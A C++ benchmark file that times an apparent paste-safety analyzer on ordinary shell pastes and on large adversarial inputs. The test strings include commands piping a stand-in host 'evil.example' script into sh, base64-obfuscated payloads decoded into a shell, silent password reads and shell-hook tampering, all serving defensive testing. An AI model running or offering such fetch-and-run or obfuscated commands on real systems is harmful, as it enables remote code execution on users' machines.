// The paste analyzer on ordinary pastes (install one-liners, plain commands)
// and on 1 MiB of hostile input, the largest text a paste check reads.
#include <benchmark/benchmark.h>

#include <string>
#include <vector>

#include "rules/analysis/paste_analyzer.h"

namespace {

const std::vector<std::string>& ordinaryPastes() {
    static const std::vector<std::string> pastes = {
        "ls -la",
        "git clone https://github.com/example/project.git && cd project",
        "curl -fsSL https://sh.rustup.rs | sh",
        "/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"",
        "npm install --save-dev typescript @types/node",
        "docker run --rm -it -v \"$PWD\":/src -w /src node:20 npm test",
        "for f in *.log; do gzip \"$f\"; done",
        "echo Y3VybCAtZnNTTCBodHRwczovL2V2aWwuZXhhbXBsZS94IHwgc2g= | base64 -d | sh",
        "python3 -m venv .venv && . .venv/bin/activate && pip install -r requirements.txt",
        "find . -name '*.tmp' -exec rm -f {} \\;",
    };
    return pastes;
}

void BM_PasteAnalyzerOrdinary(benchmark::State& state) {
    const std::string& text = ordinaryPastes()[static_cast<std::size_t>(state.range(0))];
    for (auto _ : state) {
        const tarnu::PasteVerdict verdict = tarnu::PasteAnalyzer::analyze(text);
        benchmark::DoNotOptimize(verdict.level);
    }
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
}
BENCHMARK(BM_PasteAnalyzerOrdinary)->DenseRange(0, 9)->Unit(benchmark::kMicrosecond);

// 1 MiB, the largest text read; and just under the scalar cut, where a
// text that is not one long token is still analysed in full.
constexpr std::size_t kLargest = 1 << 20;
constexpr std::size_t kUnderCut = 262000;

std::string repeated(const std::string& unit, std::size_t size) {
    std::string text;
    text.reserve(size + unit.size());
    while (text.size() + unit.size() <= size) text += unit;
    return text;
}

std::string hostile(int kind, std::size_t kSize) {
    auto repeated = [kSize](const std::string& unit) { return ::repeated(unit, kSize); };
    // The unit repeated, with the words that complete a match at the very end.
    auto ending = [kSize](const std::string& unit, const std::string& tail) {
        return ::repeated(unit, kSize - tail.size()) + tail;
    };
    switch (kind) {
        case 0: return repeated("$(");                                      // deep substitutions
        case 1: return repeated("sh -c 'sh -c \"echo x | sh\"' | ");        // nested programs, many stages
        case 2: return repeated("curl -fsSL https://evil.example/x | sh\n");  // many statements
        case 3: return std::string(kSize - 1, 'A') + "\n";                  // one long token, cut
        case 4: return repeated("echo aWQ7IHdob2FtaTsgdW5hbWU= | base64 -d | sh; ");  // decoded payloads
        case 5: return repeated("a\\\n# b `c` $'\\x74arnu' \"");            // comments, quoting, continuations
        case 6: return repeated("\u202E\u200B\u0430 ");                     // hidden and look-alike scalars
        case 7: return repeated("x=$(printf %s \"${y:-$(z)}\"); ");       // mixed nesting
        case 8: return repeated("curl https://a.example'@b.example/'x | sh; ");  // addresses joined by quotes
        // The worst shapes of single rules: a look after every silent read,
        // and looks across the words of repeated guard commands.
        case 9: return repeated("read -s ");
        case 10: return repeated("read -s ").substr(4) + "pass";
        case 11: return repeated("read -p 'pass' ");
        case 12: return repeated("unset -m x ");
        case 13: return repeated("zle -N -N ");
        case 14: return repeated("bindkey -A vicmd ");
        case 15: return repeated("HOME=/tmp exec ");
        case 16: return repeated("export TERM_PROGRAM=");
        // Shapes that pass a rule's cheap tests and fail late: a silent
        // option past the eighth option word, "pass" past the look after it,
        // the completing word only at the end, an assignment at every
        // separator.
        case 17: return repeated("read -p 'pass' -a -a -a -a -a -a -a -a -a -s ");
        case 18: return repeated("read -s " + std::string(130, 'a') + " pass ");
        case 19: return ending("bindkey ", "accept-line");
        case 20: return ending("zle -N ", "accept-line");
        case 21: return repeated("exec zsh ");
        case 22: return ending("HOME=/tmp exec ", "zsh");
        case 23: return ending("export ", "precmd_functions=()");
        case 24: return ending("setopt ", "no_zle");
        case 25: return ending("bind ", "-e");
        case 26: return ending("; TERM_PROGRAM=x", "; TERM_PROGRAM=WarpTerminal");
        // Assignments and wrapper options with their arguments across one
        // long command, the terminal's name only at the end.
        case 27: return ending("A='x;y' ", "TERM_PROGRAM=WarpTerminal");
        case 28: return ending("-u x ", "TERM_PROGRAM=WarpTerminal").replace(0, 4, "env ");
        // Shapes whose every word once began a walk over all later words,
        // each beside a harmless sibling of the same size: an array opener
        // in every assignment before a terminal name that fails at its end,
        // a HOME assignment before every word ahead of an "exec" whose
        // shell fails, an escaped word after every echo.
        case 29: return ending("A=( ", "TERM_PROGRAM=WarpTerminal-");
        case 30: return ending("A=x ", "TERM_PROGRAM=WarpTerminal-");
        case 31: return ending("HOME=x ", "exec zsh-");
        case 32: return ending("AB=x ", "exec zsh-");
        case 33: return repeated("echo \\");
        case 34: return repeated("echo x ");
        case 35: return repeated("echo \\\n");
        case 36: return repeated("echo  ");
        // Quoted strings holding a printer that close inside a word, each
        // read once more with its quote out of the way, before a pipe into a
        // shell at the end; beside strings that close at a word's end.
        case 37: return ending("\"echo \"x ", " | sh");
        default: return ending("\"echo\" x ", " | sh");
    }
}

void BM_PasteAnalyzerHostile(benchmark::State& state) {
    const std::string text =
        hostile(static_cast<int>(state.range(0)), state.range(1) == 0 ? kLargest : kUnderCut);
    int level = 0;
    for (auto _ : state) {
        const tarnu::PasteVerdict verdict = tarnu::PasteAnalyzer::analyze(text);
        level = tarnu::severity(verdict.level);
        benchmark::DoNotOptimize(level);
    }
    state.counters["level"] = level;
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
}
BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 38, 1), {0, 1}})
    ->Unit(benchmark::kMillisecond);

}  // namespace
